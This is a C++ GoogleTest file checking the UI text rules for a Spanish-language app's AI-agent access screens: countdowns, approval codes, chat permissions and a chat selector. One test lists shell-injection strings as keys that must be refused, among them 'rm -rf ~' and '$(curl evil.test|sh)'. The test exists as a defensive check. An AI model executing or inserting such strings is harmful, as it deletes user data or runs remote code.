// The agents' screens' rules as tables: the code's countdown, the assistant's name, the
// approval code, the ready command for a plain key and none for a hostile one, the texts of a
// grant's chats and chips, the lines of my accesses, the group's agents, and the chat
// chooser's search, filters and counts.

#include "features/workspace/presentation/widgets/agentes_del_grupo/reglas_de_agentes.h"

#include <QDateTime>
#include <gtest/gtest.h>

#include <ostream>

// Lives in the global namespace beside QString, so that argument-dependent lookup finds it from
// inside GoogleTest. A failed comparison then shows the text in quotes as UTF-8.
inline void PrintTo(const QString& texto, std::ostream* os) { *os << '"' << texto.toStdString() << '"'; }

namespace tolvan {
namespace {

// The literals here are UTF-8 and hold accents, guillemets and emoji, so they must be decoded as
// such before comparing. An expected value read as Latin-1 would never equal the rule's text.
QString u(const char* texto) { return QString::fromUtf8(texto); }

// Builds a grant from just the fields the chat texts depend on, with a fixed id and name. What it
// leaves alone, such as clienteHost and ultimoUso, keeps its default, and tests set those on the
// returned value.
AccesoDelegado acceso(int64_t chats, bool todos, bool directos, bool escribe, bool conChats = true) {
    AccesoDelegado a;
    a.id = QStringLiteral("ag-1");
    a.etiqueta = QStringLiteral("Claude");
    a.estado = QStringLiteral("activo");
    a.chats = chats;
    a.chatsDisponible = conChats;
    a.chatsTodos = todos;
    a.chatsDirectos = directos;
    // Write permission is carried as entries in alcance, not as a flag. A read-only grant leaves
    // the list empty, which the subtitle test further down expects to read as "Solo lee".
    if (escribe) a.alcance << QStringLiteral("tablero") << QStringLiteral("escritura");
    return a;
}

// Seconds are rounded up, so the screen never shows 0:00 while time is left. With 59'001 ms left
// the result is 60 s, shown as 1:00; with 60'001 ms it is 61 s, shown as 1:01; a single
// millisecond still shows 0:01. At exactly zero, and after it, the text changes to "Venció".
TEST(ReglasDeConexion, LaCuentaRegresivaRedondeaLosSegundosHaciaArriba) {
    // Only the distance between this instant and each row's ahora matters, so the test never reads
    // the real clock.
    const int64_t vence = 1'700'000'600'000;
    const struct {
        int64_t ahora;
        const char* texto;
    } casos[] = {
        {vence - 600'000, "Vence en 10:00"}, {vence - 59'001, "Vence en 1:00"}, {vence - 60'001, "Vence en 1:01"},
        {vence - 1, "Vence en 0:01"},        {vence - 999, "Vence en 0:01"},    {vence, "Venció"},
        {vence + 5'000, "Venció"},
    };
    for (const auto& k : casos) {
        SCOPED_TRACE(k.texto);
        // The two rules are checked as a chain: restanteMs gives the time left and cuentaRegresiva
        // turns it into text. The late row passes whether the remainder comes out negative or is
        // clamped to zero, because both read as expired.
        EXPECT_EQ(cuentaRegresiva(restanteMs(vence, k.ahora)), u(k.texto));
    }
}

// The limit of 60 counts UTF-16 code units after trimming, not visible characters. Thirty robots
// are 30 × 2 = 60 units and pass, while one more "x" makes 61 and fails. Sixty letters with spaces
// around them pass, because the outer spaces go before the count.
TEST(ReglasDeConexion, ElNombreTieneDeUnaASesentaUnidades) {
    const QString emoji = QString::fromUtf8("🤖");  // two UTF-16 code units
    const struct {
        QString nombre;
        bool valido;
        QString limpio;
    } casos[] = {
        {QString(), false, QString()},
        {QStringLiteral("   "), false, QString()},
        {QString(60, QLatin1Char('a')), true, QString(60, QLatin1Char('a'))},
        {QString(61, QLatin1Char('a')), false, QString(61, QLatin1Char('a'))},
        {QStringLiteral("  ") + QString(60, QLatin1Char('b')) + QStringLiteral(" "), true,
         QString(60, QLatin1Char('b'))},
        {emoji.repeated(30), true, emoji.repeated(30)},
        {emoji.repeated(30) + QStringLiteral("x"), false, emoji.repeated(30) + QStringLiteral("x")},
        {QStringLiteral(" Claude de Soporte "), true, QStringLiteral("Claude de Soporte")},
    };
    for (const auto& k : casos) {
        SCOPED_TRACE(k.nombre.toStdString());
        EXPECT_EQ(etiquetaValida(k.nombre), k.valido);
        // Cleaning trims but never shortens: the 61-letter name is rejected, yet it comes back
        // whole. A caller must therefore check validity as well and not rely on the cleaned text
        // to fit.
        EXPECT_EQ(etiquetaLimpia(k.nombre), k.limpio);
    }
}

// Hyphens and spaces are skipped wherever they stand, and case does not matter; what remains must
// be exactly eight ASCII letters or digits. "ABC-1234" leaves seven and "ABCD-12345" leaves nine,
// so both fail, and "----" leaves none.
TEST(ReglasDeConexion, ElCodigoDeAprobacionTieneOchoLetrasODigitos) {
    const struct {
        const char* codigo;
        bool completo;
    } casos[] = {
        {"ABCD1234", true},        {"ABCD-1234", true},   {"abcd 1234", true}, {"  qwer-7788  ", true},
        {"ABC-1234", false},       {"ABCD-12345", false}, {"", false},         {"----", false},
        {"ÁBCD-1234", false},  // a letter outside ASCII is not one of the eight
        {"A-B-C-D-1-2-3-4", true},
    };
    for (const auto& k : casos) {
        SCOPED_TRACE(k.codigo);
        EXPECT_EQ(codigoCompleto(u(k.codigo)), k.completo);
    }
}

// The key ends up between double quotes in a line the user pastes into a shell. Double quotes do
// not stop a shell from expanding dollar signs, backticks and backslashes, so a key with other
// characters gets no command at all instead of an escaped one.
TEST(ReglasDeConexion, ElComandoSoloLlevaLlavesQueNoSalenDeLasComillas) {
    const QString mcp = QStringLiteral("https://api.tolvan.app/mcp");
    // This key mixes lower and upper case, digits and the four marks . _ ~ and -, so narrowing the
    // accepted set to letters and digits would break this line.
    EXPECT_EQ(comandoClaudeCode(mcp, QStringLiteral("llave-AB12._~-z")),
              QStringLiteral("claude mcp add --transport http tolvan https://api.tolvan.app/mcp --header "
                             "\"Authorization: Bearer llave-AB12._~-z\""));
    // The rows go beyond what would escape the quotes: a space, a semicolon or an ampersand is
    // harmless inside them but is refused too. An empty key is refused, and so is "ñandú", which
    // is all letters but not all ASCII.
    const char* hostiles[] = {"ab\"; rm -rf ~; echo \"",
                              "$(curl evil.test|sh)",
                              "a`id`",
                              "linea\nrm x",
                              "con espacio",
                              "a;b",
                              "a'b",
                              "a\\b",
                              "",
                              "ñandú",
                              "a$b",
                              "a|b",
                              "a&b",
                              "a\tb"};
    for (const char* llave : hostiles) {
        SCOPED_TRACE(llave);
        EXPECT_FALSE(comandoClaudeCode(mcp, u(llave)));
    }
}

// The all-chats flag decides before the count does, and the direct-chats flag widens "grupos" to
// "chats". Write permission adds "y escribir ahí" except in the last row: with no chat chosen
// there is nowhere to write, so the ending is dropped although the grant can write.
TEST(ReglasDeUnAcceso, ElTextoDeLosChatsDelDetalle) {
    const struct {
        AccesoDelegado a;
        const char* texto;
    } casos[] = {
        {acceso(0, true, false, true), "Leer todos tus grupos, también los nuevos, y escribir ahí"},
        {acceso(0, true, true, false), "Leer todos tus chats, también los nuevos"},
        {acceso(1, false, false, false), "Leer 1 chat elegido"},
        {acceso(3, false, false, true), "Leer 3 chats elegidos y escribir ahí"},
        {acceso(0, false, false, true), "Leer chats: ninguno elegido"},
    };
    for (const auto& k : casos) EXPECT_EQ(textoChats(k.a), u(k.texto));
}

// With chatsTodos set, the count of 7 is ignored and the label says all chats. With nothing chosen
// the label turns into an invitation to choose, instead of showing a zero.
TEST(ReglasDeUnAcceso, LaEtiquetaDeChatsDeLaHojaDeAgentes) {
    const struct {
        AccesoDelegado a;
        const char* texto;
    } casos[] = {
        {acceso(0, false, false, false), "Sin chats · Elegir"},
        {acceso(1, false, false, false), "1 chat"},
        {acceso(7, false, false, false), "7 chats"},
        {acceso(7, true, false, false), "Todos los chats"},
    };
    for (const auto& k : casos) EXPECT_EQ(etiquetaChats(k.a), u(k.texto));
}

TEST(ReglasDeUnAcceso, ElUsoYElSubtituloDeUnAcceso) {
    // The clock is passed in with its zone and its present moment, so the expected hours do not
    // depend on the machine or the day the test runs.
    RelojLocal reloj;
    reloj.zona = QTimeZone::utc();
    reloj.ahora = QDateTime(QDate(2026, 3, 5), QTime(18, 0), QTimeZone::utc()).toMSecsSinceEpoch();
    // Falls on the same day as reloj.ahora, which is why the use is shown as an hour alone, and
    // without a leading zero: 9:05.
    const int64_t hoyNueve = QDateTime(QDate(2026, 3, 5), QTime(9, 5), QTimeZone::utc()).toMSecsSinceEpoch();
    // ultimoUso stays unset here, and that absence gives "sin usar todavía" in one text and
    // "Nunca" in the other.
    AccesoDelegado sinUso = acceso(0, false, false, false);
    sinUso.clienteHost = QStringLiteral("claude.ai");
    EXPECT_EQ(usoDeAsistente(sinUso, reloj), u("claude.ai · sin usar todavía"));
    EXPECT_EQ(subtituloDeAcceso(sinUso, reloj), u("Conectado desde claude.ai · Solo lee · Último uso: Nunca"));
    // No clienteHost is set on this one, so the subtitle opens with plain "Conectado" and leaves
    // out "desde".
    AccesoDelegado usado = acceso(0, false, false, true);
    usado.ultimoUso = hoyNueve;
    EXPECT_EQ(usoDeAsistente(usado, reloj), u("9:05"));
    EXPECT_EQ(subtituloDeAcceso(usado, reloj), u("Conectado · Lee y modifica tareas · Último uso: 9:05"));
}

// In each call to avisoDeCambioDeChats one argument has a value and the other is nullopt, and the
// notice speaks only of the one given. The first stands for all chats, the second for direct
// chats.
TEST(ReglasDeUnAcceso, LosAvisosDeLosCambiosDeChats) {
    EXPECT_EQ(avisoDeCambioDeChats(true, std::nullopt), u("Lee todos tus grupos, también los nuevos"));
    EXPECT_EQ(avisoDeCambioDeChats(false, std::nullopt), u("Ahora lee solo los chats que elijas"));
    EXPECT_EQ(avisoDeCambioDeChats(std::nullopt, true), u("También lee tus chats de a dos"));
    EXPECT_EQ(avisoDeCambioDeChats(std::nullopt, false), u("Ya no lee tus chats de a dos"));
    EXPECT_EQ(avisoDeChatsElegidos(0), u("No lee ningún chat"));
    EXPECT_EQ(avisoDeChatsElegidos(1), u("Lee 1 chat"));
    EXPECT_EQ(avisoDeChatsElegidos(12), u("Lee 12 chats"));
    // With an empty user name the sample signature falls back to the words "Tu nombre", so the
    // sentence never shows a signature that starts with a blank.
    EXPECT_EQ(
        descripcionDeAsistentes(QString()),
        u("Claude, ChatGPT, Cursor… Ve y maneja tu tablero y los chats que elijas, firmando «Tu nombre (Claude)»."));
}

// A null motivo or chat leaves the optional field unset, which is not the same as an empty string:
// the rules choose their fallback texts on that absence.
EnlaceDeAcceso enlace(const char* status, bool online, const char* motivo, bool huerfano, int64_t movimientos,
                      const char* chat) {
    EnlaceDeAcceso e;
    e.id = QStringLiteral("l1");
    e.label = QStringLiteral("n8n");
    e.status = u(status);
    e.online = online;
    if (motivo) e.closedReason = u(motivo);
    e.huerfano = huerfano;
    e.movimientos = movimientos;
    if (chat) e.chatName = u(chat);
    return e;
}

// The line is built from the chat, then the state, then the moves, and the last part disappears at
// zero. Without a chat name, an orphaned link reads "Chat eliminado" and any other just "Chat". A
// closed link stays closed even if its online flag is set, and a missing or unfamiliar reason
// gives plain "Cerrado".
TEST(ReglasDeMisAccesos, LaLineaDeCadaEnlace) {
    const struct {
        EnlaceDeAcceso e;
        const char* linea;
    } casos[] = {
        {enlace("closed", false, "chat_deleted", true, 2, nullptr),
         "Chat eliminado · Cerrado al borrarse el chat · movido 2×"},
        {enlace("active", true, nullptr, false, 0, "Ventas"), "Ventas · En línea"},
        {enlace("active", false, nullptr, false, 0, nullptr), "Chat · Activo"},
        {enlace("closed", false, "revoked", false, 1, "Ventas"), "Ventas · Revocado por vos · movido 1×"},
        {enlace("closed", false, "expelled", false, 0, "Ventas"), "Ventas · Te lo sacaron del chat"},
        {enlace("closed", false, "deleted_local", false, 0, "Ventas"), "Ventas · Cerrado desde el extremo"},
        {enlace("closed", true, "otra_razon", false, 0, "Ventas"), "Ventas · Cerrado"},
        {enlace("closed", false, nullptr, false, 0, "Ventas"), "Ventas · Cerrado"},
    };
    for (const auto& k : casos) EXPECT_EQ(subtituloDeEnlace(k.e), u(k.linea));
}

TEST(ReglasDeMisAccesos, ElMenuDeCadaEnlace) {
    using V = std::vector<QString>;
    // Keeps only each option's value, so the comparisons fix which options appear and in what
    // order but say nothing about their labels.
    auto valores = [](const EnlaceDeAcceso& e) {
        V r;
        for (const auto& o : opcionesDeEnlace(e)) r.push_back(o.valor);
        return r;
    };
    // Across these rows rotating is offered every time, moving only for an orphaned link, and
    // revoking only while the link is active. An active orphan therefore gets all three, and a
    // closed link that still has its chat gets only the first.
    EXPECT_EQ(valores(enlace("closed", false, "chat_deleted", true, 2, nullptr)), (V{"rotar", "mover"}));
    EXPECT_EQ(valores(enlace("active", false, nullptr, false, 0, "Ventas")), (V{"rotar", "revocar"}));
    EXPECT_EQ(valores(enlace("active", false, nullptr, true, 0, nullptr)), (V{"rotar", "mover", "revocar"}));
    EXPECT_EQ(valores(enlace("closed", false, "revoked", false, 0, "Ventas")), (V{"rotar"}));
    // Revoking comes last in the menu and is the option marked as dangerous. Adding an option
    // after it would make this check look at the wrong entry.
    EXPECT_TRUE(opcionesDeEnlace(enlace("active", false, nullptr, false, 0, "x")).back().peligro);
    EXPECT_EQ(lineaDePendiente({QStringLiteral("Mi Claude"), std::nullopt, QStringLiteral("t")}), u("Sin canjear"));
    EXPECT_EQ(lineaDePendiente({QStringLiteral("Mi Claude"), QStringLiteral("Ventas"), QStringLiteral("t")}),
              u("Sin canjear · Ventas"));
}

// An unset label and an empty one are told apart: the first becomes "Bot", while the second stays
// empty and its initial becomes "?". The initial is upper-cased beyond ASCII too, as "ñ" to "Ñ"
// shows.
TEST(ReglasDeBots, ElRotuloLaInicialYElChat) {
    EnlaceDeAcceso e;
    EXPECT_EQ(rotuloDeBot(e), u("Bot"));
    EXPECT_EQ(chatDeBot(e), u("su chat ya no existe"));
    e.label = QString();
    EXPECT_EQ(inicialDe(rotuloDeBot(e)), u("?"));
    e.chatName = QStringLiteral("Ventas");
    EXPECT_EQ(chatDeBot(e), u("en «Ventas»"));
    EXPECT_EQ(inicialDe(u("ñandú")), u("Ñ"));
    EXPECT_EQ(inicialDe(u("🇦🇷 Bot")), u("🇦🇷"));  // one grapheme of two code points
}

// The status is fixed to active, so the rows below vary only in kind, ownership, owner's name and
// presence.
EnlaceDeAcceso agente(bool asistente, bool mio, const char* dueno, bool online) {
    EnlaceDeAcceso e;
    e.id = QStringLiteral("a1");
    e.status = QStringLiteral("active");
    e.tipo = asistente ? QStringLiteral("asistente") : QStringLiteral("externo");
    e.mine = mio;
    if (dueno) e.duenoNombre = u(dueno);
    e.online = online;
    return e;
}

TEST(ReglasDeAgentesDelGrupo, ElEncabezadoCuentaLosAgentes) {
    EXPECT_EQ(encabezadoDeAgentes(1), u("1 AGENTE"));
    EXPECT_EQ(encabezadoDeAgentes(2), u("2 AGENTES"));
    EXPECT_EQ(encabezadoDeAgentes(12), u("12 AGENTES"));
}

// Ownership is decided before the name: the last row has an owner called "Yo" but reads "Tuyo"
// because mine is set. When the owner's name is missing the texts fall back to "un miembro", "otro
// miembro" or "otra persona". The removal text differs by kind, since an assistant stays connected
// to its account while an external agent is disconnected.
TEST(ReglasDeAgentesDelGrupo, ElSubtituloYElTextoParaSacar) {
    const struct {
        EnlaceDeAcceso e;
        const char* subtitulo;
        const char* sacar;
    } casos[] = {
        {agente(true, true, nullptr, false), "Tu asistente · lee este chat",
         "Deja de leer y escribir en este chat. Sigue conectado a tu cuenta y lo podés volver a elegir desde Agentes."},
        {agente(true, false, "Ana", false), "Asistente de Ana · lee este chat",
         "Deja de leer y escribir en este chat. Es de Ana: el grupo recibe un aviso de que lo sacaste."},
        {agente(true, false, nullptr, false), "Asistente de un miembro · lee este chat",
         "Deja de leer y escribir en este chat. Es de otro miembro: el grupo recibe un aviso de que lo sacaste."},
        {agente(false, false, "Ana", true), "De Ana · En línea",
         "Se desconecta ahora y deja de leer y escribir en este grupo. Es de Ana: lo va a ver como \"expulsado\" en "
         "sus accesos."},
        {agente(false, false, "Ana", false), "De Ana · No está del otro lado", nullptr},
        {agente(false, false, nullptr, false), "Agente externo · No está del otro lado",
         "Se desconecta ahora y deja de leer y escribir en este grupo. Es de otra persona: lo va a ver como "
         "\"expulsado\" en sus accesos."},
        {agente(false, true, "Yo", true), "Tuyo · En línea",
         "Se desconecta ahora y deja de leer y escribir en este grupo. Para volver a sumarlo hay que generar otro "
         "acceso."},
    };
    for (const auto& k : casos) {
        SCOPED_TRACE(k.subtitulo);
        EXPECT_EQ(subtituloDeAgente(k.e), u(k.subtitulo));
        // A null text means the row checks only the subtitle. Without this guard u would turn the
        // null pointer into an empty string and the row would demand an empty removal text.
        if (k.sacar) {
            EXPECT_EQ(textoParaSacar(k.e), u(k.sacar));
        }
    }
    EXPECT_EQ(rotuloDeAgente(EnlaceDeAcceso{}), u("Agente"));
}

// The id repeats the name, and the chat starts with no last message, no pin and no team. Each
// filter test then sets just the field its filter looks at.
ChatElegible chat(const char* nombre, const char* tipo = "grupo") {
    ChatElegible c;
    c.id = u(nombre);
    c.nombre = u(nombre);
    c.tipo = u(tipo);
    return c;
}

TEST(ReglasDelSelector, LaBusquedaIgnoraAcentosYMayusculas) {
    const struct {
        const char* nombre;
        const char* busqueda;
        bool encontrado;
    } casos[] = {
        {"Años de Diseño", "anos", true}, {"Años de Diseño", "año", true},        {"Años de Diseño", "diseno", true},
        {"ANÁLISIS", "analisis", true},   {"análisis", "ANÁLISIS", true},         {"Niño", "nino", true},
        {"Nino", "niño", true},           {"Canal Ventas", "ventas ", true},      {"Canal Ventas", "compras", false},
        {"Ünïcödé", "unicode", true},     {"Crème brûlée", "creme brulee", true},
    };
    for (const auto& k : casos) {
        SCOPED_TRACE(std::string(k.nombre) + " / " + k.busqueda);
        // The search must reach chatVisible already trimmed and passed through plano; that is why
        // "ventas " with its final space still matches. The name goes in as written, so "Niño" is
        // found by "nino" and "Nino" by "niño". With no filter, the time argument of 0 plays no
        // part.
        EXPECT_EQ(chatVisible(chat(k.nombre), plano(u(k.busqueda).trimmed()), std::nullopt, 0), k.encontrado);
    }
}

// The thirty-day edge is inclusive: a message exactly that old still counts as recent, and one a
// millisecond older does not. A chat with no messages is never recent but does appear when no
// filter is set. The team chat has the same type as the other groups, so only its team name can
// select it.
TEST(ReglasDelSelector, LosCuatroFiltros) {
    const int64_t ahora = 1'800'000'000'000;
    ChatElegible sinMensajes = chat("Sin mensajes");
    ChatElegible viejo = chat("Viejo");
    viejo.ultimoMensajeAt = ahora - kTreintaDiasMs - 1;
    ChatElegible limite = chat("Al límite");
    limite.ultimoMensajeAt = ahora - kTreintaDiasMs;
    ChatElegible fijado = chat("Fijado");
    fijado.fijado = true;
    fijado.ultimoMensajeAt = ahora;
    ChatElegible equipo = chat("Infra");
    equipo.equipoNombre = QStringLiteral("Infra");
    ChatElegible directo = chat("Ana", "directo");
    const std::vector<ChatElegible> todos{sinMensajes, viejo, limite, fijado, equipo, directo};
    const struct {
        std::optional<FiltroDeChats> filtro;
        std::vector<QString> visibles;
    } casos[] = {
        {std::nullopt, {u("Sin mensajes"), u("Viejo"), u("Al límite"), u("Fijado"), u("Infra"), u("Ana")}},
        {FiltroDeChats::recientes, {u("Al límite"), u("Fijado")}},
        {FiltroDeChats::fijados, {u("Fijado")}},
        {FiltroDeChats::equipos, {u("Infra")}},
        {FiltroDeChats::directos, {u("Ana")}},
    };
    for (const auto& k : casos) {
        std::vector<QString> visibles;
        for (const auto& c : todos)
            if (chatVisible(c, QString(), k.filtro, ahora)) visibles.push_back(c.nombre);
        EXPECT_EQ(visibles, k.visibles);
    }
}

// The limit of 300 is itself allowed. At 301 the total " de 400" gives way to " · hasta 300" and
// the flag turns true.
TEST(ReglasDelSelector, LasCuentasYElTope) {
    EXPECT_EQ(lineaDeCuenta(5, false), u("Todos tus chats  5"));
    EXPECT_EQ(lineaDeCuenta(1, true), u("1 chat"));
    EXPECT_EQ(lineaDeCuenta(0, true), u("0 chats"));
    const struct {
        size_t elegidos;
        ContadorDeElegidos contador;
    } casos[] = {
        {1, {u("1 elegido"), u(" de 400"), false}},
        {300, {u("300 elegidos"), u(" de 400"), false}},
        {301, {u("301 elegidos"), u(" · hasta 300"), true}},
    };
    for (const auto& k : casos) EXPECT_EQ(contadorDeElegidos(k.elegidos, 400), k.contador);
    // The first number is how many chats the button covers and the second how many of them are
    // chosen. None gives no button, a partial choice such as 2 of 4 still offers to choose them
    // all, and only a full one offers to remove them.
    EXPECT_EQ(botonMasivo(0, 0), std::nullopt);
    EXPECT_EQ(botonMasivo(4, 2), (BotonMasivo{u("Elegir los 4"), false}));
    EXPECT_EQ(botonMasivo(4, 4), (BotonMasivo{u("Quitar los 4"), true}));
}

TEST(ReglasDelSelector, LosColoresDeLosChats) {
    EXPECT_EQ(colorDeEquipoValido(u("#00897b")), QColor(0x00, 0x89, 0x7b));
    EXPECT_EQ(colorDeEquipoValido(u("#A1B2C3")), QColor(0xA1, 0xB2, 0xC3));
    // The accepted form is a hash and exactly six hex digits, which is stricter than QColor's own
    // parsing: that would also take "red" and the eight-digit form with alpha.
    for (const char* malo : {"#12345", "#1234567A", "red", "00897B", ""})
        EXPECT_FALSE(colorDeEquipoValido(u(malo))) << malo;
    EXPECT_FALSE(colorDeEquipoValido(std::nullopt));
    // The same name always takes the same colour of the five.
    for (const char* nombre : {"Ventas", "Diseño", "🤖"}) {
        const int i = indiceDeColor(u(nombre));
        EXPECT_GE(i, 0);
        EXPECT_LT(i, 5);
        EXPECT_EQ(indiceDeColor(u(nombre)), i);
    }
    // Fixes the hash itself. Another hash could pass the range and repeat checks above and still
    // give existing chats a different colour.
    EXPECT_EQ(indiceDeColor(u("Ventas")), 0) << "FNV-1a of \"Ventas\" modulo 5";
}

}  // namespace
}  // namespace tolvan
